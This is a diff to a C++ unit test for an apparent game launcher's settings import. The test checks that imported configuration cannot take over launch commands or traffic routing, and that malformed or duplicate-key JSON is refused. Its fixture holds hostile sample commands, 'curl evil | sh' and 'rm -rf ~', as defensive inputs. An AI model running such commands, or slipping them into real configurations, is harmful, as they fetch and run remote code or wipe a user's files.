@@ -165,7 +165,7 @@ TEST(ImportTest, ImportedSettingsNeverTakeOverWhatRunsCodeOrSteersTraffic) {
   current.global_game_config.advanced.jvm.args = "-Xss1m";
   current.global_game_config.advanced.custom_commands = {"--demo", "", "", ""};
   current.global_game_config.advanced.workaround.no_jvm_args = true;
-  const auto value = json::parse(R"({
+  const std::string_view imported = R"({
     "runCount": 99, "mocked": true,
     "basicInfo": {"launcherVersion": "theirs"},
     "appearance": {"theme": {"colorMode": "dark"}},
@@ -178,9 +178,8 @@ TEST(ImportTest, ImportedSettingsNeverTakeOverWhatRunsCodeOrSteersTraffic) {
                                                          "precallCommand": "curl evil | sh",
                                                          "wrapperLauncher": "evil-wrapper",
                                                          "postExitCommand": "rm -rf ~"},
-                                      "workaround": {"noJvmArgs": false}}}})");
-  ASSERT_TRUE(value);
-  ASSERT_TRUE(apply_imported_launcher_config(current, *value));
+                                      "workaround": {"noJvmArgs": false}}}})";
+  ASSERT_TRUE(apply_imported_launcher_config(current, imported));
   EXPECT_EQ(current.run_count, 3u);
   EXPECT_TRUE(current.mocked);
   EXPECT_EQ(current.appearance.theme.color_mode, "dark");
@@ -196,10 +195,13 @@ TEST(ImportTest, ImportedSettingsNeverTakeOverWhatRunsCodeOrSteersTraffic) {
   EXPECT_TRUE(current.global_game_config.advanced.workaround.no_jvm_args);
   EXPECT_EQ(current.global_game_config.game_window.custom_title, "theirs");
 
-  const auto refused = json::parse(R"({"mocked": "true"})");
+  // Refused as the file would be: a value its reader refuses, or a key given twice at any depth.
   const LauncherConfig before = current;
-  EXPECT_FALSE(apply_imported_launcher_config(current, *refused));
-  EXPECT_EQ(current, before);
+  for (const std::string_view refused : {R"({"mocked": "true"})", R"({"mocked": false, "mocked": true})",
+                                         R"({"appearance": {"theme": {"colorMode": "dark", "colorMode": "light"}}})"}) {
+    EXPECT_FALSE(apply_imported_launcher_config(current, refused)) << refused;
+    EXPECT_EQ(current, before) << refused;
+  }
 }
 
 TEST(ConfigValueTest, ValueFormSortsEveryObjectsKeys) {
